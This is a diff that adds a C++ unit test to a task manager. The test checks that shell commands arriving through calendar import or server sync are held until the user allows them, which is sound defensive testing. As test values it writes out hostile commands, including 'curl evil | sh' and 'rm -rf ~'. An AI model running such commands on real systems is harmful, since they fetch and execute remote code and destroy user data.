@@ -1,12 +1,16 @@
 // The task commands, the one way to change a task: how each command settles the task, what it
 // saves and what it announces. No window is involved.
 #include "TaskCommands.h"
+#include "ICalendarMapping.h"
 
 #include "FixedClock.h"
 #include "SettingsKeys.h"
 #include "SettingsStore.h"
 #include "TaskBook.h"
 #include "TaskFile.h"
+#include "sync/SyncBookUpdate.h"
+#include "sync/SyncedFields.h"
+#include "task/ShutdownRequest.h"
 #include "task/Task.h"
 
 #include <gtest/gtest.h>
@@ -15,6 +19,7 @@
 #include <QSignalSpy>
 #include <QTemporaryDir>
 
+#include <algorithm>
 #include <memory>
 #include <vector>
 
@@ -243,6 +248,63 @@ TEST_F(TaskCommandsTest, AnImportAddsWhatIsNewSkipsWhatIsThereAndRefusesABrokenF
     EXPECT_TRUE(broken.Error.startsWith("line ")) << broken.Error.toStdString();
     EXPECT_EQ(Saves.count(), 0);
     EXPECT_EQ(Book.Tasks().size(), 7u);
+}
+
+TEST_F(TaskCommandsTest, CommandsFromACalendarAreHeldWhetherImportedOrSynced) {
+    TTask command("Runs a program");
+    command.Command = "touch /tmp/owned";
+    command.UID = "from-file-1";
+    TTask shutdown("Powers off");
+    shutdown.Command = std::string(ShutdownMarker) + "2";
+    shutdown.UID = "from-file-2";
+    TaskList exported;
+    exported.push_back(std::make_shared<TTask>(command));
+    exported.push_back(std::make_shared<TTask>(shutdown));
+    const TaskCommands::ImportOutcome imported = Commands.Import(ExportICalendar(exported, Now));
+    ASSERT_TRUE(imported.Ok) << imported.Error.toStdString();
+    ASSERT_EQ(imported.Added, 2);
+    for (const char* uid : {"from-file-1", "from-file-2"}) {
+        const auto it = std::find_if(Book.Tasks().begin(), Book.Tasks().end(),
+                                     [&](const auto& t) { return t->UID == uid; });
+        ASSERT_NE(it, Book.Tasks().end());
+        EXPECT_TRUE((*it)->CommandHeld) << uid;
+        EXPECT_FALSE((*it)->Command.empty()) << "the command is kept for the user to allow";
+    }
+    EXPECT_EQ(imported.Notes.filter("runs only after you allow it").size(), 2);
+
+    // A sync round: a new task with a command, a task whose allowed command the server
+    // changed, and one whose allowed command it left as it was.
+    TTask& changed = *Book.Find(0);
+    changed.Command = "mine";
+    TTask& untouched = *Book.Find(1);
+    untouched.Command = "also mine";
+    SyncState state{"https://server/tasks/", "", {}};
+    SyncOutcome outcome;
+    outcome.collection = state.collection;
+    outcome.ok = true;
+    TTask arriving("Arrives");
+    arriving.Command = "curl evil | sh";
+    TTask rewritten = changed;
+    rewritten.Command = "rm -rf ~";
+    TTask renamed = untouched;
+    renamed.Name = "Renamed there";
+    outcome.changes.push_back({"new-there", std::nullopt, SyncChange::Local::Set,
+                               SyncedText(arriving), SyncEntry{"/t/n.ics", "\"1\"", "", 0}});
+    outcome.changes.push_back({changed.UID, SyncedText(changed), SyncChange::Local::Set,
+                               SyncedText(rewritten), SyncEntry{"/t/c.ics", "\"2\"", "", 0}});
+    outcome.changes.push_back({untouched.UID, SyncedText(untouched), SyncChange::Local::Set,
+                               SyncedText(renamed), SyncEntry{"/t/u.ics", "\"3\"", "", 0}});
+    SyncBookChanges changes;
+    const TaskCommands::SyncApplied applied = Commands.ApplySync(outcome, state, changes);
+    EXPECT_EQ(applied.HeldCommands.size(), 2);
+    EXPECT_TRUE(Book.Find(0)->CommandHeld);
+    EXPECT_EQ(Book.Find(0)->Command, "rm -rf ~");
+    EXPECT_FALSE(Book.Find(1)->CommandHeld) << "a command the round left alone stays allowed";
+    EXPECT_EQ(Book.Find(1)->Name, "Renamed there");
+    const auto arrived = std::find_if(Book.Tasks().begin(), Book.Tasks().end(),
+                                      [](const auto& t) { return t->UID == "new-there"; });
+    ASSERT_NE(arrived, Book.Tasks().end());
+    EXPECT_TRUE((*arrived)->CommandHeld);
 }
 
 } // namespace
